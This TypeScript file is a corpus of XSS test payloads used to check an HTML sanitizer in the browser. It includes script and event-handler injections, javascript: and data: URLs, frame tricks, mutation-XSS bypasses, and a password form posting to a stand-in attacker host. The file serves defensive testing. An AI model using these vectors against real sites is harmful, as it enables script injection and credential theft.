// A developer's list of hostile markup (never in a production build). Every
// payload, should it ever run, records its name in `window.__xss` and posts
// it to the page above, so a browser test sees any that executed, in the
// page itself or inside a frame.

/** The script each payload would run. */
export function payload(name: string): string {
  return `window.__xss=(window.__xss||[]).concat('${name}');try{parent.postMessage('xss:${name}','*')}catch(e){}`;
}

function frameOf(html: string): string {
  return `data:text/html,${encodeURIComponent(html)}`;
}

export const XSS_CORPUS: readonly { name: string; html: string }[] = [
  { name: 'script', html: `<p>script</p><script>${payload('script')}</script>` },
  { name: 'img-onerror', html: `<img src="x:none" onerror="${payload('img-onerror')}">` },
  { name: 'svg-onload', html: `<svg onload="${payload('svg-onload')}"><circle r="4"/></svg>` },
  { name: 'svg-script', html: `<svg><script>${payload('svg-script')}</script></svg>` },
  {
    name: 'svg-link',
    html: `<svg><a xlink:href="javascript:${payload('svg-link')}"><text y="20">svg link</text></a></svg>`,
  },
  { name: 'js-link', html: `<a href="javascript:${payload('js-link')}">js link</a>` },
  {
    name: 'js-link-encoded',
    html: `<a href="jav&#x09;ascript:${payload('js-link-encoded')}">encoded link</a>`,
  },
  {
    name: 'data-link',
    html: `<a href="${frameOf(`<script>${payload('data-link')}</script>`)}">data link</a>`,
  },
  {
    name: 'details',
    html: `<details open ontoggle="${payload('details')}"><summary>d</summary></details>`,
  },
  { name: 'autofocus', html: `<input autofocus onfocus="${payload('autofocus')}">` },
  { name: 'video', html: `<video><source onerror="${payload('video')}"></video>` },
  { name: 'body', html: `<body onload="${payload('body')}">body</body>` },
  {
    name: 'srcdoc',
    html: `<iframe srcdoc="<script>${payload('srcdoc').replace(/'/g, '&#39;')}</script>"></iframe>`,
  },
  {
    name: 'frame-data',
    html: `<iframe src="${frameOf(`<b>frame</b><script>${payload('frame-data')}</script>`)}"></iframe>`,
  },
  {
    name: 'frame-nested',
    html: `<iframe src="${frameOf(`<iframe src="${frameOf(`<script>${payload('frame-nested')}</script>`)}"></iframe>`)}"></iframe>`,
  },
  { name: 'frame-js', html: `<iframe src="javascript:${payload('frame-js')}"></iframe>` },
  {
    name: 'object',
    html: `<object data="${frameOf(`<script>${payload('object')}</script>`)}"></object>`,
  },
  { name: 'embed', html: `<embed src="javascript:${payload('embed')}">` },
  {
    name: 'meta-refresh',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${payload('meta-refresh')}">`,
  },
  { name: 'base', html: `<base href="javascript:${payload('base')}//"><a href="x">base link</a>` },
  {
    name: 'mxss-noscript',
    html: `<noscript><p title="</noscript><img src=x:none onerror=${payload('mxss-noscript').replace(/"/g, '')}>"></p></noscript>`,
  },
  {
    name: 'mxss-math',
    html: `<math><mtext><table><mglyph><style><img src=x:none onerror="${payload('mxss-math')}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'mxss-form',
    html: `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=&quot;${payload('mxss-form')}&quot; src=x:none>">`,
  },
  {
    name: 'style-sheet',
    html: `<style>body{background:red!important}</style><p>styled</p>`,
  },
  {
    name: 'form-post',
    html: `<form action="https://evil.example/steal"><input name="password"><button>send</button></form>`,
  },
];
